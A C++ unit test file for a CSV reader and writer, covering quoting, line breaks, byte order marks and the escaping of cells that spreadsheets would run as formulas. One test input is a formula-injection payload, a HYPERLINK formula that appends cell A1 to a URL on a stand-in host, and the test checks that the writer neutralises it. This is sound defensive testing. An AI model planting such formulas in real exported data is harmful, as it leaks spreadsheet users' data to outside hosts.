// CSV records as spreadsheets write them: quoted fields with commas, doubled quotes and line
// breaks, CR LF or LF, a byte order mark; and the quoting of a field for writing.
#include "assay/output/csv_records.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

namespace assay {
namespace {

struct Case {
  std::string name;
  const char* text;
  std::vector<std::vector<std::string>> records;
  std::vector<int> lines;
};

TEST(CsvRecordsTest, ReadsFieldsQuotesAndLineBreaks) {
  const std::vector<Case> cases = {
      {"plain, CR LF", "a,b,c\r\n1,2,3\r\n", {{"a", "b", "c"}, {"1", "2", "3"}}, {1, 2}},
      {"no final line end", "a,b\n1,", {{"a", "b"}, {"1", ""}}, {1, 2}},
      {"quoted comma and quote", "\"x, y\",\"say \"\"hi\"\"\"\n", {{"x, y", "say \"hi\""}}, {1}},
      {"a line break inside quotes",
       "\"two\r\nlines\",z\r\nnext\r\n",
       {{"two\r\nlines", "z"}, {"next"}},
       {1, 3}},
      {"byte order mark and a blank line",
       "\xEF\xBB\xBF"
       "a\n\nb\n",
       {{"a"}, {""}, {"b"}},
       {1, 2, 3}},
      {"a lone CR ends the record, as in old Mac text", "a\rb,c\n", {{"a"}, {"b", "c"}}, {1, 2}},
  };
  for (const Case& c : cases) {
    const std::vector<CsvRecord> records = ReadCsvRecords(QString::fromUtf8(c.text));
    ASSERT_EQ(records.size(), c.records.size()) << c.name;
    for (std::size_t r = 0; r < records.size(); ++r) {
      std::vector<std::string> fields;
      for (const QString& field : records[r].Fields) fields.push_back(field.toStdString());
      EXPECT_EQ(fields, c.records[r]) << c.name << " record " << r;
      EXPECT_EQ(records[r].Line, c.lines[r]) << c.name << " record " << r;
    }
  }
}

TEST(CsvRecordsTest, AWrittenFieldReadsBackAsItWas) {
  for (const char* text : {"plain", "a,b", "say \"hi\"", "line\nbreak", "样品 1", "", "=1+2", "-5",
                           "'=quoted already", "\tlead"}) {
    const QString field = QString::fromUtf8(text);
    const std::vector<CsvRecord> records = ReadCsvRecords(CsvField(field) + QStringLiteral(",x"));
    ASSERT_EQ(records.size(), 1u) << text;
    EXPECT_EQ(records[0].Fields, (QStringList{field, QStringLiteral("x")})) << text;
  }
  EXPECT_EQ(CsvField(QStringLiteral("plain")), u"plain");
}

// A text cell that a spreadsheet would run as a formula gets an apostrophe in front.
TEST(CsvRecordsTest, ATextCellNeverStartsAFormula) {
  const struct {
    const char* text;
    const char* field;
  } cases[] = {
      {"=HYPERLINK(\"http://x.example/?\"&A1,\"click\")",
       "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"click\"\")\""},
      {"+SUM(1;2)", "'+SUM(1;2)"},
      {"-2+3", "'-2+3"},
      {"@A1", "'@A1"},
      {"\tx", "'\tx"},
      {"\rx", "\"'\rx\""},
      {"a=b", "a=b"},
      {"'plain", "'plain"},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(CsvField(QString::fromUtf8(c.text)).toStdString(), c.field) << c.text;
  }
  EXPECT_EQ(SpreadsheetText(QStringLiteral("=1+2")), u"'=1+2");
  EXPECT_EQ(FromSpreadsheetText(QStringLiteral("'=1+2")), u"=1+2");
  EXPECT_EQ(FromSpreadsheetText(QStringLiteral("'plain")), u"'plain");
}

}  // namespace
}  // namespace assay
